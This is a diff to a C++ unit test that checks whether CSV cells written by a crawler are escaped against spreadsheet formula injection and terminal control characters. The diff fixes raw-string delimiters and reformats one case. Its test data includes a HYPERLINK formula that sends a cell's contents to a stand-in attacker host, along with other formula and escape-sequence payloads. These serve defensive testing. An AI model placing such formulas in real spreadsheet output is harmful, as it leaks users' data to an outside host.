@@ -75,8 +75,8 @@ TEST(CrawlOutputTest, CsvTextCellsAreSafeToOpen) {
     std::string title;
     std::string cell;
   } cases[] = {
-      {"a link formula", R"(=HYPERLINK("http://evil.test/?"&A1,"click"))",
-       R"("'=HYPERLINK(""http://evil.test/?""&A1,""click"")")"},
+      {"a link formula", R"x(=HYPERLINK("http://evil.test/?"&A1,"click"))x",
+       R"x("'=HYPERLINK(""http://evil.test/?""&A1,""click"")")x"},
       {"plus", "+1+1", "'+1+1"},
       {"minus", "-2+3", "'-2+3"},
       {"at", "@SUM(1+1)", "'@SUM(1+1)"},
@@ -84,7 +84,10 @@ TEST(CrawlOutputTest, CsvTextCellsAreSafeToOpen) {
       {"a carriage return first, shown", "\r=1", "\\x0D=1"},
       {"a formula sign later", "a=1+1", "a=1+1"},
       {"ESC, BEL, DEL", "a\x1b[2Jb\x07\x7f", "a\\x1B[2Jb\\x07\\x7F"},
-      {"C1 control", "x\xc2\x9b" "31m", "x\\u009B31m"},
+      {"C1 control",
+       "x\xc2\x9b"
+       "31m",
+       "x\\u009B31m"},
       {"a line feed stays, quoted", "two\nlines", "\"two\nlines\""},
       {"markup stays", "<b>&amp;</b>", "<b>&amp;</b>"},
   };
